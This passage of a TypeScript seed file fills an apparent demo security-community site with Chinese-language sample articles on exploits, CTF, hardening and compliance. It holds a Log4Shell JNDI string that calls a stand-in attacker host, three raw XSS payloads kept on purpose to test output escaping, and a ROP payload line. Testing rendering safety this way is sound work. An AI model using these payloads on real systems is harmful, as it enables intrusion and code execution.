import type Database from 'better-sqlite3';
import type { CountRow } from '../database.ts';
import { ApplicationState, ArticleStatus, CircleStatus, UserType, type ArticleFlag } from '../../domain/codes.ts';
import { hashPassword } from '../../domain/passwords.ts';
import { DEMO_ACCOUNTS } from './demoAccounts.ts';
import { plainText } from '../../domain/text.ts';
import { localStamp } from '../../domain/time.ts';
import { escapeHtml } from '../../domain/markup.ts';

const MINUTE = 60_000;
const HOUR = 60 * MINUTE;
const DAY = 24 * HOUR;

export const SEED_VIDEO = '/static/seed/sample.mp4';
const pic = (name: string) => `/static/seed/${name}.jpg`;

export const CATEGORY_NAMES = ['漏洞分析', '渗透测试', '安全运维', 'CTF', '数据安全', '行业资讯'] as const;
type Category = (typeof CATEGORY_NAMES)[number];

/** Writers besides the demo accounts, so the feeds read like a community rather than four people. */
export const CONTENT_AUTHORS = [
  { username: 'secops_aqiang', nickname: '运维老兵阿强', face: '/static/images/avatar/5.png', signature: '稳定压倒一切' },
  { username: 'data_compliance', nickname: '数据合规观察', face: '/static/images/avatar/6.png', signature: '聊聊数据安全与合规' },
  { username: 'redteam_notes', nickname: '红队笔记', face: '', signature: '攻防演练一线记录' },
  { username: 'secnews_daily', nickname: '安全资讯速递', face: '', signature: '每日安全新闻精选' },
] as const;

// Short names for the authors: the four demo accounts first, then the content authors.
export const AUTHOR_USERNAMES = {
  lin: DEMO_ACCOUNTS[0].username,
  jie: DEMO_ACCOUNTS[1].username,
  zhou: DEMO_ACCOUNTS[2].username,
  yu: DEMO_ACCOUNTS[3].username,
  qiang: CONTENT_AUTHORS[0].username,
  data: CONTENT_AUTHORS[1].username,
  red: CONTENT_AUTHORS[2].username,
  news: CONTENT_AUTHORS[3].username,
} as const;
export type Author = keyof typeof AUTHOR_USERNAMES;

type Layout = 'text' | 'cover' | 'single' | 'grid' | 'video';

interface ArticleSeed {
  key: string;
  author: Author;
  cate: Category;
  layout: Layout;
  /** Seed picture names; the first is the cover. A video without pictures has no cover. */
  pics?: string[];
  /** How long ago it was written. */
  age: number;
  readers: number;
  /** Likes from readers outside the seeded accounts; seeded like rows come on top. */
  likes: number;
  status?: ArticleStatus;
  title: string;
  intro: string;
  /** Paragraph texts, or raw HTML when an entry starts with "<". */
  body: string[];
}

export const HOSTILE_ARTICLE_TITLE = 'XSS 攻击样例分析';

const ARTICLES: ArticleSeed[] = [
  {
    key: 'log4shell',
    author: 'jie',
    cate: '漏洞分析',
    layout: 'grid',
    pics: ['bug-red', 'terminal-dark', 'lock-blue'],
    age: 12 * MINUTE,
    readers: 318,
    likes: 27,
    title: 'Log4Shell 复盘：从 JNDI 注入到远程代码执行',
    intro: '两年过去了，内网里仍能扫到带漏洞的 log4j。本文从日志格式化的查找机制讲起，完整还原一次利用链，并给出排查与修复清单。',
    body: [
      'Log4j 2 在格式化日志时会解析 ${} 形式的查找表达式，其中 jndi 查找会按给定地址去远端取回对象。攻击者只要让任意一段可控文本进入日志，就能让服务器主动连接恶意的 LDAP 服务。',
      '<h3>利用链</h3>',
      '第一步，在请求头、用户名或搜索框里写入 ${jndi:ldap://attacker/a}；第二步，恶意 LDAP 服务返回一个指向远程类文件的引用；第三步，低版本 JDK 会直接加载并实例化这个类，代码随之执行。',
      '<pre><code>grep -R "JndiLookup.class" /opt --include=*.jar\nfind / -name "log4j-core-*.jar" 2>/dev/null</code></pre>',
      '<h3>修复建议</h3>',
      '升级到 2.17.1 及以上版本；无法立即升级时，从 jar 包中删除 JndiLookup 类；同时在出口防火墙上限制服务器主动外连，这一条在很多事件里是真正挡住攻击的那道门。',
    ],
  },
  {
    key: 'kerberos',
    author: 'zhou',
    cate: '渗透测试',
    layout: 'single',
    pics: ['network-purple'],
    age: 40 * MINUTE,
    readers: 205,
    likes: 19,
    title: '内网横向移动中的 Kerberos 票据利用',
    intro: '黄金票据、白银票据、Kerberoasting 到底有什么区别？结合一次授权演练，讲清每种手法需要的前提和留下的痕迹。',
    body: [
      'Kerberos 是域环境的认证核心，也是横向移动最常被利用的环节。理解 TGT 与 ST 的签发过程，是读懂各类票据攻击的前提。',
      'Kerberoasting 只需要一个普通域账号：请求注册了 SPN 的服务票据，离线爆破其中用服务账号密码加密的部分。防守方应为服务账号设置长随机密码，并监控 4769 事件中的 RC4 加密请求。',
      '黄金票据需要 krbtgt 的哈希，一旦拿到即可伪造任意身份；处置时必须连续两次重置 krbtgt 密码，否则旧票据依然有效。',
    ],
  },
  {
    key: 'baseline',
    author: 'qiang',
    cate: '安全运维',
    layout: 'text',
    age: 90 * MINUTE,
    readers: 512,
    likes: 64,
    title: 'Linux 服务器基线加固清单（2024 版）',
    intro: '',
    body: [
      '这份清单来自我们对三百多台服务器的整改经验，按“先做收益最大的”排序，每一项都附带检查命令，照着做一遍大约需要半小时。',
      '<h3>账号与登录</h3>',
      '<ul><li>禁止 root 远程登录，改用普通账号加 sudo；</li><li>SSH 只允许密钥登录，关闭密码认证；</li><li>清理长期不用的账号，检查 UID 为 0 的账号是否只有 root。</li></ul>',
      '<h3>服务与端口</h3>',
      '<ul><li>用 ss -tlnp 列出监听端口，关闭不需要的服务；</li><li>数据库、缓存只监听内网地址；</li><li>开启防火墙默认拒绝策略。</li></ul>',
      '<h3>日志与审计</h3>',
      '确认 auditd 与 rsyslog 正常运行，日志至少保留 180 天并转发到集中日志平台，避免入侵者在本机清除痕迹。',
    ],
  },
  {
    key: 'ssrf',
    author: 'yu',
    cate: 'CTF',
    layout: 'video',
    pics: ['video-cover'],
    age: 3 * HOUR,
    readers: 276,
    likes: 33,
    title: 'CTF Web 题解：一道 SSRF 绕过的三种思路',
    intro: '题目过滤了 127.0.0.1 和 localhost，视频里演示用进制转换、DNS 重绑定和 302 跳转三种方式拿到 flag。',
    body: [
      '这道题给了一个“网页预览”功能，服务端会请求用户填写的地址并返回内容，flag 放在只允许本机访问的管理接口上。',
      '视频中依次演示三种绕过：把 IP 写成十进制整数 2130706433；使用解析结果会变化的域名做 DNS 重绑定；在自己的服务器上放一个 302 跳转到内网地址。',
      '防御 SSRF 的关键是校验“最终连接的地址”，而不是用户输入的字符串，并且禁止跟随跳转。',
    ],
  },
  {
    key: 'export',
    author: 'data',
    cate: '数据安全',
    layout: 'cover',
    pics: ['database-indigo'],
    age: 5 * HOUR,
    readers: 143,
    likes: 11,
    title: '个人信息出境评估：企业需要准备哪些材料',
    intro: '出境数据量达到什么规模要申报安全评估？标准合同和认证又适合谁？一张表帮你理清三条路径的适用条件。',
    body: [
      '向境外提供个人信息目前有三条合规路径：安全评估、标准合同和个人信息保护认证。选择哪一条，主要取决于数据的类型和数量。',
      '处理重要数据、关键信息基础设施运营者，以及出境个人信息达到一定规模的企业，需要申报安全评估；其余情形一般可以通过签订标准合同完成备案。',
      '无论走哪条路径，都需要先完成个人信息保护影响评估，材料中要写清出境目的、范围、接收方的安全能力以及发生事件时的救济方式。',
    ],
  },
  {
    key: 'weekly',
    author: 'news',
    cate: '行业资讯',
    layout: 'text',
    age: 8 * HOUR,
    readers: 890,
    likes: 45,
    title: '本周安全资讯：多家厂商发布紧急补丁',
    intro: '浏览器、VPN 网关和协同办公软件相继修复高危漏洞，其中两个已发现在野利用，请尽快安排升级。',
    body: [
      '本周共有三家主流厂商发布了紧急安全更新，其中浏览器的类型混淆漏洞和某 VPN 网关的认证绕过漏洞已被确认存在在野利用。',
      '建议企业优先处理暴露在互联网上的 VPN 与邮件网关，终端浏览器可通过统一管理平台推送更新。',
      '此外，某开源组件的维护者账号被盗，攻击者发布了带后门的版本，请检查依赖锁文件中是否引入了问题版本。',
    ],
  },
  {
    key: 'xss',
    author: 'jie',
    cate: '漏洞分析',
    layout: 'text',
    age: 20 * HOUR,
    readers: 402,
    likes: 52,
    title: HOSTILE_ARTICLE_TITLE,
    intro: '这篇文章的正文里故意保留了三种常见的 XSS 载荷，用来检验页面在展示用户内容前是否做了过滤。',
    body: [
      '下面保留了一次真实攻击中常见的三种载荷。如果你在页面上只看到了文字，没有任何弹窗，说明展示前的过滤是有效的。',
      "<script>alert('xss-script')</script>",
      '载荷一是内联脚本；载荷二是图片加载失败时执行的事件处理器：',
      `<img src="/static/seed/missing-picture.png" onerror="alert('xss-onerror')">`,
      `<p>载荷三是伪协议链接：<a href="javascript:alert('xss-link')">点这里查看原文</a>。</p>`,
      '<h3>防御要点</h3>',
      '<ul><li>输出到 HTML 时按上下文编码；</li><li>富文本只允许白名单内的标签和属性；</li><li>配置内容安全策略（CSP），禁止内联脚本；</li><li>会话 Cookie 设置 HttpOnly。</li></ul>',
    ],
  },
  {
    key: 'redteam',
    author: 'red',
    cate: '渗透测试',
    layout: 'grid',
    pics: ['terminal-dark', 'network-purple', 'key-orange', 'lock-blue'],
    age: DAY,
    readers: 655,
    likes: 88,
    title: '红队实战：一次从钓鱼邮件到域控的完整链路',
    intro: '一封“薪资调整通知”打开了突破口。复盘这次攻防演练的每个环节，以及防守方本可以在哪些地方发现我们。',
    body: [
      '本次演练的目标是拿到域控权限。外网资产收敛得很好，我们最终选择了钓鱼邮件作为入口。',
      '邮件附件是一个伪装成表格的快捷方式文件，执行后加载内存马并回连。受害主机上的终端防护没有拦截，但产生了一条可疑进程告警，可惜无人处理。',
      '进入内网后，我们通过共享目录中的部署脚本拿到了一个运维账号的明文密码，再利用该账号在多台服务器上的本地管理员权限一路横向，最终导出了域控上的 NTDS 数据库。',
      '复盘时防守方发现，至少有四个环节留下了明显痕迹。告警有了，缺的是有人看、有人跟进。',
    ],
  },
  {
    key: 'waf',
    author: 'qiang',
    cate: '安全运维',
    layout: 'single',
    pics: ['firewall-brick'],
    age: DAY + 6 * HOUR,
    readers: 231,
    likes: 21,
    title: '云上 WAF 规则调优：误报率从 8% 降到 0.5%',
    intro: '上线 WAF 第一周就被业务投诉了二十多次。我们是怎样靠日志分析和分级放行把误报压下来的。',
    body: [
      'WAF 刚上线时我们直接启用了厂商推荐的全部规则，结果富文本编辑、文件上传和搜索接口频繁被拦截。',
      '调优分三步：先把所有规则切到观察模式跑一周；再按接口统计命中情况，对确实需要提交 HTML 的接口单独放宽；最后把高置信度规则切回拦截模式。',
      '经验是：不要全局关闭规则，而是按路径、参数做精细化例外，并且每次调整都要记录原因，方便之后复查。',
    ],
  },
  {
    key: 'burp',
    author: 'zhou',
    cate: '渗透测试',
    layout: 'video',
    pics: ['radar-cyan'],
    age: 2 * DAY,
    readers: 384,
    likes: 40,
    title: '视频：Burp Suite 插件开发入门',
    intro: '用二十分钟写一个自动标记敏感参数的 Burp 插件，视频里从环境搭建讲到打包发布。',
    body: [
      '很多重复的测试工作都可以交给插件完成。本视频使用 Montoya API，从零开始写一个插件：在代理历史里自动高亮包含 token、password 等参数的请求。',
      '内容包括：开发环境搭建、注册 HTTP 处理器、读取与修改请求、在界面上添加标签页，以及如何调试和打包。',
    ],
  },
  {
    key: 'ghidra',
    author: 'yu',
    cate: 'CTF',
    layout: 'grid',
    pics: ['flag-ctf', 'key-orange', 'terminal-dark'],
    age: 2 * DAY + 5 * HOUR,
    readers: 198,
    likes: 24,
    title: '逆向入门：用 Ghidra 分析一个 CrackMe',
    intro: '从导入程序、找到 main 函数、重命名变量到还原校验算法，一步一步带你做完第一道逆向题。',
    body: [
      '这道 CrackMe 要求输入一个序列号，程序会提示正确或错误。我们的目标是弄清校验逻辑，写出注册机。',
      '导入程序后，先通过字符串窗口找到“错误”提示的引用位置，顺藤摸瓜定位到校验函数。反编译结果里变量名都是自动生成的，逐个重命名后逻辑就清楚了：序列号每一位与用户名的对应字节做异或，再与一张常量表比较。',
      '最后用几行 Python 把这个过程反过来，就得到了任意用户名对应的序列号。',
    ],
  },
  {
    key: 'classify',
    author: 'data',
    cate: '数据安全',
    layout: 'text',
    age: 3 * DAY,
    readers: 167,
    likes: 15,
    title: '数据分类分级落地的五个常见误区',
    intro: '',
    body: [
      '很多企业的数据分类分级停留在一份表格上，真正的业务系统并没有因此改变。我们总结了落地过程中最常见的五个误区。',
      '误区一：追求一次覆盖全部数据。更可行的做法是从核心业务系统开始，先跑通流程。误区二：只分类不定级，定级才决定了保护措施。误区三：完全依赖人工识别，缺少自动化扫描。误区四：分级结果没有与访问控制、脱敏、审计策略挂钩。误区五：没有持续更新机制，新系统上线后无人维护。',
    ],
  },
  {
    key: 'dengbao',
    author: 'news',
    cate: '行业资讯',
    layout: 'cover',
    pics: ['shield-green'],
    age: 3 * DAY + 7 * HOUR,
    readers: 730,
    likes: 58,
    title: '《网络安全等级保护》测评新要求解读',
    intro: '新版测评要求在云计算、物联网和工控场景上有哪些变化？测评机构最关注的十个问题整理。',
    body: [
      '今年测评工作中，云上系统的责任划分、日志留存和供应链安全成为检查重点。',
      '对于使用公有云的单位，需要明确云服务商与用户各自承担的安全责任，并保留云平台自身的测评结论作为证明材料。',
      '建议在测评前三个月完成差距分析，优先整改身份鉴别、访问控制与安全审计三类高频问题。',
    ],
  },
  {
    key: 'jwt',
    author: 'jie',
    cate: '漏洞分析',
    layout: 'single',
    pics: ['key-orange'],
    age: 4 * DAY,
    readers: 289,
    likes: 36,
    title: 'JWT 的 none 算法与密钥混淆攻击',
    intro: '把 alg 改成 none 还能通过校验？用公钥当 HMAC 密钥签名？两种经典 JWT 攻击的原理与修复。',
    body: [
      'JWT 的头部声明了签名算法，如果服务端完全信任这个字段，就会出现严重问题。',
      'none 算法攻击：把头部的 alg 改成 none 并删掉签名，部分老旧库会直接认为令牌有效。密钥混淆攻击：服务端本应使用 RS256 公钥验签，攻击者把 alg 改成 HS256，并用公开的公钥作为 HMAC 密钥签名，若库按头部选择算法，就会校验通过。',
      '修复方法很简单：服务端固定允许的算法列表，绝不根据令牌自身的声明选择算法。',
    ],
  },
  {
    key: 'src-first',
    author: 'lin',
    cate: '漏洞分析',
    layout: 'grid',
    pics: ['lock-blue', 'bug-red', 'shield-green'],
    age: 5 * DAY,
    readers: 122,
    likes: 18,
    title: '我的第一次 SRC 漏洞提交：越权访问',
    intro: '把订单接口里的 id 加一，就看到了别人的收货地址。记录我第一次在 SRC 提交漏洞的全过程。',
    body: [
      '刚开始挖洞时我总盯着 SQL 注入和 XSS，结果一无所获。后来前辈提醒我：先把业务逻辑摸清楚，越权往往藏在最普通的接口里。',
      '这个漏洞出在订单详情接口：请求参数只有订单号，服务端没有校验订单是否属于当前用户。我用两个测试账号互相验证后，整理了复现步骤提交给 SRC，三天后被确认为中危。',
      '写报告时要注意：只用自己的测试数据验证，不要批量拉取他人信息，复现步骤写清楚，附上修复建议。',
    ],
  },
  {
    key: 'privesc',
    author: 'red',
    cate: '渗透测试',
    layout: 'text',
    age: 6 * DAY,
    readers: 344,
    likes: 29,
    title: 'Windows 提权常用技巧汇总',
    intro: '',
    body: [
      '拿到一个普通用户的 shell 之后，提权是绕不开的一步。这里按照“先配置、后漏洞”的顺序整理常用检查项。',
      '<ol><li>服务路径未加引号且目录可写；</li><li>服务的可执行文件或注册表项权限过宽；</li><li>计划任务调用了可写位置的脚本；</li><li>AlwaysInstallElevated 策略被开启；</li><li>存储在配置文件和注册表里的明文凭据；</li><li>最后才考虑未修补的内核漏洞。</li></ol>',
      '所有操作都应在授权范围内进行，并记录每一步的时间和命令，方便事后出具报告。',
    ],
  },
  {
    key: 'elk',
    author: 'qiang',
    cate: '安全运维',
    layout: 'video',
    pics: ['cloud-teal'],
    age: 7 * DAY,
    readers: 276,
    likes: 31,
    title: '视频：十分钟搭建 ELK 日志告警',
    intro: '用 Docker Compose 一键启动 Elasticsearch、Logstash 和 Kibana，再配一条 SSH 爆破告警规则。',
    body: [
      '日志平台是安全运维的基础设施。视频演示如何在一台 8G 内存的虚拟机上快速搭起 ELK，并接入服务器的 auth.log。',
      '最后配置一条规则：同一来源地址五分钟内 SSH 登录失败超过二十次即推送告警到企业微信群。',
    ],
  },
  {
    key: 'rsa',
    author: 'yu',
    cate: 'CTF',
    layout: 'single',
    pics: ['flag-ctf'],
    age: 9 * DAY,
    readers: 410,
    likes: 47,
    title: '密码学题型总结：RSA 常见攻击',
    intro: '小公钥指数、共模攻击、维纳攻击、已知部分因子……比赛里 RSA 题的套路基本都在这里了。',
    body: [
      'RSA 是 CTF 密码学题目里出现频率最高的考点。题目通常给出 n、e 和密文，要求还原明文。',
      '常见突破口包括：n 可以直接分解（在线数据库或 Fermat 分解）；e 很小且明文很短，直接开 e 次方；同一明文用相同 n、不同 e 加密，可用共模攻击；d 过小时可用维纳攻击求出私钥。',
      '建议把这些攻击都用 Python 实现一遍，比赛时就能很快识别题型。',
    ],
  },
  {
    key: 'db-audit',
    author: 'data',
    cate: '数据安全',
    layout: 'grid',
    pics: ['database-indigo', 'shield-green', 'lock-blue', 'terminal-dark', 'network-purple', 'radar-cyan', 'fingerprint-pink', 'cloud-teal'],
    age: 11 * DAY,
    readers: 188,
    likes: 14,
    title: '数据库审计系统选型对比（附测试截图）',
    intro: '我们在测试环境里对比了四款数据库审计产品，从解析准确率、性能损耗到告警可用性，附八张测试截图。',
    body: [
      '选型测试覆盖了 MySQL、PostgreSQL 和 Oracle 三种数据库，分别使用旁路镜像和插件两种部署方式。',
      '结论：旁路方式对业务零影响，但加密连接下需要额外配置；插件方式解析更准确，但在高并发下带来约 3% 的性能损耗。告警规则的可配置程度差异很大，这一点往往比功能清单更重要。',
      '下面是测试过程中的截图，依次为规则配置、会话回放、告警列表、报表等页面。',
    ],
  },
  {
    key: 'subdomain',
    author: 'zhou',
    cate: '渗透测试',
    layout: 'cover',
    pics: ['terminal-dark'],
    age: 14 * DAY,
    readers: 302,
    likes: 26,
    title: '信息收集：子域名枚举工具横评',
    intro: '被动收集、字典爆破和证书透明日志，各类子域名工具在同一目标上的表现对比。',
    body: [
      '信息收集决定了渗透测试的上限。我们选取一个授权目标，分别用被动数据源、字典爆破和证书透明日志三类方法枚举子域名。',
      '结果显示：证书透明日志发现的子域名最多且误报最少；字典爆破能补充一些测试环境域名；被动数据源速度最快，适合作为第一步。',
      '实际使用中建议把三类结果合并去重，再做存活探测和指纹识别。',
    ],
  },
  {
    key: 'ransom',
    author: 'news',
    cate: '行业资讯',
    layout: 'single',
    pics: ['radar-cyan'],
    age: 17 * DAY,
    readers: 560,
    likes: 39,
    title: '勒索软件态势报告：制造业成为重灾区',
    intro: '上半年公开披露的勒索事件中，制造业占比接近三成。攻击者越来越多地先窃取数据再加密，双重勒索成为常态。',
    body: [
      '报告统计了上半年公开披露的勒索软件事件，制造业、医疗和教育是受影响最多的三个行业。',
      '初始入侵方式中，暴露在互联网上的远程桌面和 VPN 漏洞占比最高，其次是钓鱼邮件。',
      '建议：关闭不必要的远程访问入口，为关键系统做离线备份并定期演练恢复，制定勒索事件专项应急预案。',
    ],
  },
  {
    key: 'fastjson',
    author: 'jie',
    cate: '漏洞分析',
    layout: 'text',
    age: 20 * DAY,
    readers: 377,
    likes: 42,
    title: '反序列化漏洞原理：以 Fastjson 为例',
    intro: '',
    body: [
      '反序列化漏洞的本质是：程序根据不可信数据决定要创建哪个类的对象，而某些类在创建或赋值时会执行危险操作。',
      'Fastjson 的 autoType 功能允许 JSON 中通过 @type 指定类名，攻击者借此实例化 JdbcRowSetImpl 等类，触发 JNDI 查找并加载远程代码。',
      '防御：升级到最新版本并开启 safeMode；业务上尽量使用明确的数据类接收 JSON，不要反序列化为任意对象。',
    ],
  },
  {
    key: 'wpa2',
    author: 'red',
    cate: '渗透测试',
    layout: 'video',
    age: 24 * DAY,
    readers: 215,
    likes: 17,
    title: '视频：无线渗透中的 WPA2 握手包抓取',
    intro: '在自己搭建的实验网络中演示握手包抓取与离线破解，顺便讲讲企业无线应该如何配置。',
    body: [
      '本视频全部在自建实验环境中完成。演示内容包括：网卡监听模式、抓取四次握手、使用字典离线破解弱口令。',
      '企业无线网络应使用 WPA2/WPA3 企业认证，配合证书和独立的访客网络，避免共享一个预共享密钥。',
    ],
  },
  {
    key: 'k8s',
    author: 'qiang',
    cate: '安全运维',
    layout: 'grid',
    pics: ['cloud-teal', 'firewall-brick', 'shield-green'],
    age: 28 * DAY,
    readers: 433,
    likes: 50,
    title: 'Kubernetes 集群安全加固实践',
    intro: '从 API Server 访问控制、RBAC 最小权限到网络策略和镜像扫描，我们在生产集群上落地的九项措施。',
    body: [
      '容器平台的攻击面比想象中大。我们按照“控制平面、工作负载、网络、供应链”四个层面梳理了加固措施。',
      '控制平面：API Server 不暴露公网，开启审计日志；RBAC 按命名空间授权，禁止随意授予 cluster-admin。工作负载：禁止特权容器，设置只读根文件系统，以非 root 用户运行。',
      '网络：默认拒绝的 NetworkPolicy，按需放通。供应链：镜像只从内部仓库拉取，上线前自动扫描漏洞并签名。',
    ],
  },
  {
    key: 'awd',
    author: 'yu',
    cate: 'CTF',
    layout: 'text',
    age: 33 * DAY,
    readers: 268,
    likes: 22,
    title: '新手如何准备第一场线下 AWD 比赛',
    intro: '',
    body: [
      'AWD（攻防兼备）比赛节奏很快，开赛前半小时的准备往往决定了全场的走向。',
      '赛前准备好：常用 Web 框架的快速审计思路、一键备份与恢复脚本、流量监控脚本和批量提交 flag 的工具。开赛后第一件事是备份源码和数据库，第二件事是修改默认口令，第三件事才是找漏洞。',
      '团队分工也很重要：一人负责防守和监控，一人负责审计，一人负责编写攻击脚本。',
    ],
  },
  {
    key: 'biometric',
    author: 'data',
    cate: '数据安全',
    layout: 'single',
    pics: ['fingerprint-pink'],
    age: 40 * DAY,
    readers: 154,
    likes: 12,
    title: '生物识别信息的合规收集与存储',
    intro: '人脸、指纹属于敏感个人信息。收集前要单独同意，存储时尽量只保留特征值而不是原始图像。',
    body: [
      '生物识别信息一旦泄露无法更换，因此法规对其设置了更严格的要求。',
      '收集前应取得个人的单独同意，并告知处理的必要性和对个人权益的影响；能用其他方式验证身份的，应提供替代方案。',
      '存储时优先在终端本地完成比对，服务端只保存不可逆的特征值，并与身份信息分开存放、加密保护。',
    ],
  },
  {
    key: 'supply-chain',
    author: 'news',
    cate: '行业资讯',
    layout: 'cover',
    pics: ['network-purple'],
    age: 47 * DAY,
    readers: 488,
    likes: 35,
    title: '开源供应链投毒事件盘点',
    intro: '抢注相似包名、接管废弃账号、在构建脚本中植入后门……近一年开源生态中的典型投毒手法。',
    body: [
      '开源组件已经成为软件的主要组成部分，也成为攻击者的新目标。',
      '常见手法包括：注册与热门包名相似的恶意包；接管长期无人维护的包的发布账号；在安装脚本中下载并执行远程代码。',
      '企业可以通过内部镜像仓库、依赖锁定、安装脚本禁用和软件成分分析工具降低风险。',
    ],
  },
  {
    key: 'ad-surface',
    author: 'zhou',
    cate: '渗透测试',
    layout: 'grid',
    pics: ['network-purple', 'terminal-dark', 'radar-cyan'],
    age: 55 * DAY,
    readers: 356,
    likes: 30,
    title: 'Active Directory 攻击面梳理',
    intro: '域环境里哪些配置最容易被利用？整理了 ACL 滥用、委派、证书服务等十类常见问题及检测方法。',
    body: [
      '域环境的安全问题大多来自历史遗留配置。我们在多次评估中反复遇到以下几类问题。',
      '<ul><li>过宽的 ACL：普通用户对高权限组拥有写权限；</li><li>非约束委派：攻击者可借此获取访问该主机的任意用户票据；</li><li>证书服务模板配置不当，允许申请者指定任意身份；</li><li>域管账号登录普通办公电脑，凭据残留在内存中。</li></ul>',
      '建议定期使用图形化分析工具梳理攻击路径，从最短路径开始逐条修复。',
    ],
  },
  {
    key: 'sqli-video',
    author: 'jie',
    cate: '漏洞分析',
    layout: 'video',
    pics: ['bug-red'],
    age: 63 * DAY,
    readers: 602,
    likes: 71,
    title: '视频：SQL 注入从入门到绕过 WAF',
    intro: '从联合查询、报错注入、布尔盲注讲到编码与分块传输绕过，全程在靶场环境演示。',
    body: [
      '视频分为四个部分：注入原理与判断方法；联合查询与报错注入；布尔盲注与时间盲注；常见 WAF 绕过思路。',
      '所有演示都在本地靶场完成。修复 SQL 注入的根本方法只有一个：使用参数化查询。',
    ],
  },
  {
    key: 'mining',
    author: 'qiang',
    cate: '安全运维',
    layout: 'text',
    age: 75 * DAY,
    readers: 520,
    likes: 61,
    title: '应急响应：服务器被挖矿后的排查步骤',
    intro: '',
    body: [
      'CPU 占用长期 100%、出现陌生进程、定时任务被篡改，这些都是挖矿木马的典型症状。',
      '<ol><li>先隔离网络，保留现场，不要急着重启；</li><li>用 top、ps 定位可疑进程，查看其启动路径和网络连接；</li><li>检查 crontab、systemd 服务、rc.local 和 SSH authorized_keys 中的持久化；</li><li>排查入侵入口：弱口令、未授权访问的 Redis、存在漏洞的 Web 应用；</li><li>清除后修复入口，再恢复业务。</li></ol>',
      '如果发现 ps、top 等命令本身被替换，说明系统已被植入 rootkit，建议直接重装。',
    ],
  },
  {
    key: 'rop',
    author: 'yu',
    cate: 'CTF',
    layout: 'grid',
    pics: ['flag-ctf', 'bug-red', 'key-orange'],
    age: 90 * DAY,
    readers: 295,
    likes: 34,
    title: 'PWN 入门：栈溢出与 ROP 链构造',
    intro: '从函数调用栈的布局讲起，理解返回地址覆盖，再用 ROP 绕过 NX 保护拿到 shell。',
    body: [
      '栈溢出是 PWN 的第一课。当程序向栈上的缓冲区写入超过其长度的数据时，就会覆盖保存的返回地址。',
      '开启 NX 后栈上的数据不可执行，这时需要借助程序中已有的代码片段（gadget），把它们的地址依次排在栈上，构造出调用 system("/bin/sh") 的 ROP 链。',
      '<pre><code>payload = b"A" * 72 + p64(pop_rdi) + p64(binsh) + p64(ret) + p64(system)</code></pre>',
    ],
  },
  {
    key: 'masking',
    author: 'data',
    cate: '数据安全',
    layout: 'cover',
    pics: ['lock-blue'],
    age: 110 * DAY,
    readers: 176,
    likes: 13,
    title: '数据脱敏的几种实现方式对比',
    intro: '静态脱敏、动态脱敏、应用层脱敏各有什么优缺点？结合测试库和客服系统两个场景说明如何选择。',
    body: [
      '静态脱敏适合把生产数据复制到测试环境，一次处理，长期使用；动态脱敏在查询时按访问者身份实时处理，适合客服等需要部分查看的场景。',
      '应用层脱敏最灵活，但需要每个系统分别改造。选择时要考虑数据量、实时性要求和改造成本。',
    ],
  },
  {
    key: 'dirscan',
    author: 'red',
    cate: '渗透测试',
    layout: 'single',
    pics: ['terminal-dark'],
    age: 130 * DAY,
    readers: 241,
    likes: 20,
    title: 'Web 目录爆破与敏感文件泄露',
    intro: '备份文件、版本库目录、调试接口，这些被遗忘在网站根目录里的东西往往比漏洞更致命。',
    body: [
      '目录爆破看似简单，却经常带来意外收获：网站备份压缩包、暴露的 .git 目录、忘记关闭的调试接口和配置文件。',
      '字典的质量比工具更重要。建议根据目标的技术栈定制字典，并控制请求速率，避免影响业务。',
      '对开发者来说，上线前检查发布目录、禁止访问隐藏文件、关闭调试模式，就能避免大部分此类问题。',
    ],
  },
  {
    key: 'review-2023',
    author: 'news',
    cate: '行业资讯',
    layout: 'text',
    age: 160 * DAY,
    readers: 980,
    likes: 83,
    title: '2023 年度十大安全事件回顾',
    intro: '',
    body: [
      '回顾过去一年，文件传输软件漏洞引发的大规模数据泄露、云服务商密钥被盗、多起针对开源生态的供应链攻击，都给行业敲响了警钟。',
      '这些事件的共同点是：攻击者瞄准的是被大量企业共同依赖的软件和服务，一个漏洞就能波及成百上千家机构。',
      '新的一年，资产梳理、供应链安全和快速响应能力仍将是企业安全建设的重点。',
    ],
  },
  {
    key: 'cors',
    author: 'zhou',
    cate: '漏洞分析',
    layout: 'grid',
    pics: ['radar-cyan', 'shield-green'],
    age: 200 * DAY,
    readers: 199,
    likes: 16,
    title: '浏览器同源策略与 CORS 配置错误',
    intro: '把请求的 Origin 原样写进响应头，再加上允许携带凭据，等于把用户数据交给了任意网站。',
    body: [
      '同源策略限制了一个网页读取其他来源的数据，CORS 则是服务端主动放宽这一限制的机制。',
      '最常见的错误配置是：服务端把请求中的 Origin 原样返回在 Access-Control-Allow-Origin 中，同时设置 Access-Control-Allow-Credentials 为 true。这样任意网站都能以用户身份读取接口数据。',
      '正确做法是维护明确的允许来源列表，并谨慎开启凭据支持。',
    ],
  },
  {
    key: 'nftables',
    author: 'qiang',
    cate: '安全运维',
    layout: 'video',
    pics: ['firewall-brick'],
    age: 260 * DAY,
    readers: 165,
    likes: 14,
    title: '视频：iptables 与 nftables 规则迁移',
    intro: '新发行版默认使用 nftables，老规则怎么迁移？视频演示自动转换工具和手工优化。',
    body: [
      '视频演示如何使用 iptables-translate 把现有规则转换为 nftables 语法，以及如何利用集合（set）合并大量相似规则。',
      '迁移前务必准备好回滚方案，并在带外管理通道可用的情况下操作，避免把自己锁在服务器外面。',
    ],
  },
  {
    key: 'scanner',
    author: 'yu',
    cate: '数据安全',
    layout: 'text',
    age: 330 * DAY,
    readers: 212,
    likes: 19,
    title: '用 Python 写一个简易的敏感信息扫描器',
    intro: '',
    body: [
      '代码仓库和共享盘里经常藏着密钥、口令和身份证号。我们用不到一百行 Python 写一个扫描器，先把最明显的问题找出来。',
      '思路是：遍历文件，按正则匹配常见的密钥格式、手机号和身份证号，再通过校验位和上下文关键词降低误报，最后输出报告。',
      '<pre><code>PATTERNS = {\n    "aws_key": r"AKIA[0-9A-Z]{16}",\n    "phone": r"1[3-9]\\d{9}",\n}</code></pre>',
    ],
  },
  {
    key: 'zero-trust',
    author: 'news',
    cate: '行业资讯',
    layout: 'single',
    pics: ['shield-green'],
    age: 400 * DAY,
    readers: 745,
    likes: 66,
    title: '零信任架构落地：从概念到实践',
    intro: '“永不信任，始终验证”说起来容易，落地时从哪里开始？几家企业的实践路径对比。',
    body: [
      '零信任不是某个产品，而是一种架构思路：不再因为处于内网就默认信任，每次访问都要基于身份、设备状态和上下文做判断。',
      '多数企业从远程办公场景切入，用统一身份认证和应用网关替代传统 VPN，再逐步把内部应用纳入。',
      '<p style="width: 640px;">落地过程中最大的挑战往往不是技术，而是梳理清楚“谁应该访问什么”。</p>',
    ],
  },
